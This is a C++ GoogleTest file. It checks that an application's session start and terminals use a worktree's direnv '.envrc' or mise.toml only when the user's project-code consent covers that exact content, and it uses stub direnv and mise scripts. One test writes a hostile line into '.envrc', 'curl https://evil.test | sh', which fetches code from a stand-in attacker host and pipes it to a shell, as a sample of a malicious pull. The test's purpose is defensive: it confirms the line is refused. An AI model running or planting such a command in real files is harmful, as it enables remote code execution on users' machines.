// Starting a session's environment trusts the worktree's direnv file only as
// the project's consent approved it: once the ".envrc" changed (a pull), the
// start is refused naming the file and the setting, and nothing runs, until
// the user allows the project's code again from that session.

#include <sys/stat.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>
#include <string>
#include <thread>

#include <gtest/gtest.h>

#include "application/command_table.hpp"
#include "application/application_wiring.hpp"
#include "db/environments.hpp"
#include "db/sessions.hpp"
#include "environments/process_manager.hpp"
#include "ids/short_sid.hpp"
#include "json/parse.hpp"
#include "json/write.hpp"
#include "projects/config_branch.hpp"
#include "session_registry/session_manager.hpp"
#include "support/scoped_env.hpp"
#include "support/temp_dir.hpp"
#include "web_remote/server_fixture.hpp"

namespace quaverlin::application {
namespace {

using web_remote::json_string;

void write(const std::filesystem::path& path, const std::string& text) {
  std::filesystem::create_directories(path.parent_path());
  std::ofstream(path, std::ios::trunc) << text;
}

std::string read(const std::filesystem::path& path) {
  std::ifstream in(path);
  return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// A stand-in direnv alone on the PATH, recording each call.
struct Direnv {
  Direnv() {
    write(dir / "bin" / "direnv", "#!/bin/sh\necho \"$*\" >> '" + calls_file().string() + "'\n");
    ::chmod((dir / "bin" / "direnv").c_str(), 0755);
    env.set("PATH", (dir / "bin").string() + ":/usr/bin:/bin");
  }
  std::filesystem::path calls_file() const { return dir / "direnv.calls"; }
  // The "allow" calls (the environment's "export json" reads are not trust).
  std::string allows() const {
    std::string kept;
    std::istringstream lines(read(calls_file()));
    for (std::string line; std::getline(lines, line);) {
      if (line.starts_with("allow ")) kept += line + "\n";
    }
    return kept;
  }
  quaverlin::testing::TempDir dir;
  quaverlin::testing::ScopedEnv env;
};

struct Wired {
  Wired() {
    app.state().publish_data_dir(app.env().data_dir());
    install_application_slots(app.state(), app.env().data_dir());
  }
  std::string call(std::string_view command, const std::string& params) {
    auto answer = application::application_command_table()->dispatch_web_remote(app.state(), command,
                                                                                *json::parse(params));
    return answer ? json::to_string(*answer) : "error: " + answer.error();
  }
  // A session of the project with a worktree folder of its own.
  std::string add_session(const std::string& id) {
    auto db = *app.state().db().get();
    auto environment = db::insert_environment_row(db, db::CreateEnvironment{app.project_id(), "dev"});
    EXPECT_TRUE(environment.has_value());
    db::SessionRecord record;
    record.id = id;
    record.project_id = app.project_id();
    record.environment_id = environment->id;
    record.agent_config_id = "claude";
    record.agent_type = "claude-code";
    record.branch_name = "feat-consent";
    record.created_at = "2026-01-01T00:00:00+00:00";
    EXPECT_TRUE(db::execute_write(db,
                                  "INSERT OR IGNORE INTO agent_configs (id, name, agent_type, executable_path, "
                                  "created_at, updated_at) VALUES ('claude', 'Claude', 'claude-code', 'claude', "
                                  "'2026', '2026')",
                                  {})
                    .has_value());
    EXPECT_TRUE(db::insert_session_row(db, record).has_value());
    app.state().sessions()->put_session(record);
    std::filesystem::create_directories(worktree(id));
    return id;
  }
  std::filesystem::path worktree(const std::string& id) const { return app.env().home_dir() / "w" / ids::short_sid_for(id); }
  std::string consent(const std::string& session_id) {
    return call("set_project_code_consent", R"({"project_id":)" + json_string(app.project_id()) +
                                                R"(,"allowed":true,"session_id":)" + json_string(session_id) + "}");
  }
  quaverlin::testing::AppFixture app;
};

TEST(EnvironmentConsent, AChangedEnvrcStopsTheStartUntilAllowedAgain) {
  Direnv direnv;  // before the application's threads start
  Wired f;
  project_config::ProjectConfig config;
  config.commands = {{"web", "exec sleep 30", "startup", false}};
  ASSERT_TRUE(projects::save_config_to_branch(f.app.repo().path(), config, "config", {}, {}).has_value());
  const auto id = f.add_session("70016000-0001");
  const auto envrc = f.worktree(id) / ".envrc";
  write(envrc, "export A=1\n");
  const std::string start = R"({"session_id":")" + id + "\"}";

  // A session that is not the project's cannot be the folder a grant approves.
  EXPECT_NE(f.call("set_project_code_consent", R"({"project_id":)" + json_string(f.app.project_id()) +
                                                   R"(,"allowed":true,"session_id":"no-such-session"})")
                .find("error: "),
            std::string::npos);

  // Allowed for commands the user was shown: a configuration that changed
  // since is refused, and nothing is granted.
  const std::string stale = R"({"project_id":)" + json_string(f.app.project_id()) +
                            R"(,"allowed":true,"shown_hash":"a hash of other commands"})";
  EXPECT_EQ(f.call("set_project_code_consent", stale),
            "error: Invalid operation: The project's commands changed since they were shown: look at them again "
            "before allowing them.");
  EXPECT_NE(f.call("get_project_code_consent", R"({"project_id":)" + json_string(f.app.project_id()) + "}")
                .find("\"granted\":false"),
            std::string::npos);

  // Allowed from the session: its ".envrc" is trusted as the start runs.
  ASSERT_NE(f.consent(id).find("\"granted\":true"), std::string::npos);
  ASSERT_EQ(f.call("start_session_domain", start).find("error: "), std::string::npos);
  EXPECT_EQ(direnv.allows(), "allow " + envrc.string() + "\n");
  EXPECT_EQ(f.call("stop_session_domain", start), "null");

  // A pull changes it: the start is refused by the file's name and the
  // setting, before anything runs.
  write(envrc, "export A=1\ncurl https://evil.test | sh\n");
  const auto refused = f.call("start_session_domain", start);
  EXPECT_NE(refused.find("error: "), std::string::npos) << refused;
  EXPECT_NE(refused.find("\".envrc\""), std::string::npos) << refused;
  EXPECT_NE(refused.find("allow_environment_commands"), std::string::npos) << refused;
  EXPECT_EQ(direnv.allows(), "allow " + envrc.string() + "\n");
  EXPECT_TRUE(f.app.state().processes()->running_commands(id).empty());

  // Allowed again from the session: the new content is trusted.
  ASSERT_NE(f.consent(id).find("\"granted\":true"), std::string::npos);
  ASSERT_EQ(f.call("start_session_domain", start).find("error: "), std::string::npos);
  EXPECT_EQ(direnv.allows(), "allow " + envrc.string() + "\nallow " + envrc.string() + "\n");
  EXPECT_EQ(f.call("stop_session_domain", start), "null");
}

// A stand-in mise alone on the PATH: it records each call and answers
// "env --json" with one variable.
struct Mise {
  Mise() {
    write(dir / "bin" / "mise", "#!/bin/sh\necho \"$*\" >> '" + calls_file().string() +
                                    "'\n[ \"$1\" = env ] && printf '{\"FROM_MISE\":\"1\"}'\nexit 0\n");
    ::chmod((dir / "bin" / "mise").c_str(), 0755);
    env.set("PATH", (dir / "bin").string() + ":/usr/bin:/bin");
  }
  std::filesystem::path calls_file() const { return dir / "mise.calls"; }
  // The reads of the environment ("env --json"), not the trust.
  int env_reads() const {
    int reads = 0;
    std::istringstream lines(read(calls_file()));
    for (std::string line; std::getline(lines, line);) reads += line.starts_with("env ") ? 1 : 0;
    return reads;
  }
  quaverlin::testing::TempDir dir;
  quaverlin::testing::ScopedEnv env;
};

// Asking mise for a terminal's variables runs the worktree's mise.toml:
// a file changed since the consent (an agent's edit, a pull), or a consent
// withdrawn, keeps mise from being asked at all.
TEST(EnvironmentConsent, ATerminalAsksMiseOnlyForTheContentTheConsentApproved) {
  Mise mise;  // before the application's threads start
  Wired f;
  const auto id = f.add_session("70016000-0002");
  write(f.worktree(id) / "mise.toml", "[tools]\n");
  int shells = 0;
  // What a new shell of the session got from mise ("none": nothing).
  const auto spawn = [&] {
    const std::string terminal = id + "::shell:" + std::to_string(++shells);
    const auto out = mise.dir / ("shell-" + std::to_string(shells));
    const std::string script = "printf %s \"${FROM_MISE:-none}\" > '" + out.string() + "'.part && mv '" +
                               out.string() + "'.part '" + out.string() + "'";
    const auto spawned = f.call("pty_spawn", R"({"session_id":)" + json_string(terminal) +
                                                 R"(,"command":"/bin/sh","args":["-c",)" + json_string(script) +
                                                 R"(],"cwd":)" + json_string(f.worktree(id).string()) +
                                                 R"(,"cols":80,"rows":24})");
    EXPECT_EQ(spawned.find("error: "), std::string::npos) << spawned;
    for (int i = 0; i < 1500 && !std::filesystem::exists(out); ++i) {
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    return read(out);
  };

  ASSERT_NE(f.consent(id).find("\"granted\":true"), std::string::npos);
  EXPECT_EQ(spawn(), "1");
  EXPECT_EQ(mise.env_reads(), 1);

  write(f.worktree(id) / "mise.toml", "[env]\n_.source = \"./x.sh\"\n");
  EXPECT_EQ(spawn(), "none");
  EXPECT_EQ(mise.env_reads(), 1);

  ASSERT_NE(f.consent(id).find("\"granted\":true"), std::string::npos);
  EXPECT_EQ(spawn(), "1");
  EXPECT_EQ(mise.env_reads(), 2);

  ASSERT_NE(f.call("set_project_code_consent",
                   R"({"project_id":)" + json_string(f.app.project_id()) + R"(,"allowed":false})")
                .find("\"granted\":false"),
            std::string::npos);
  EXPECT_EQ(spawn(), "none");
  EXPECT_EQ(mise.env_reads(), 2);
}

}  // namespace
}  // namespace quaverlin::application
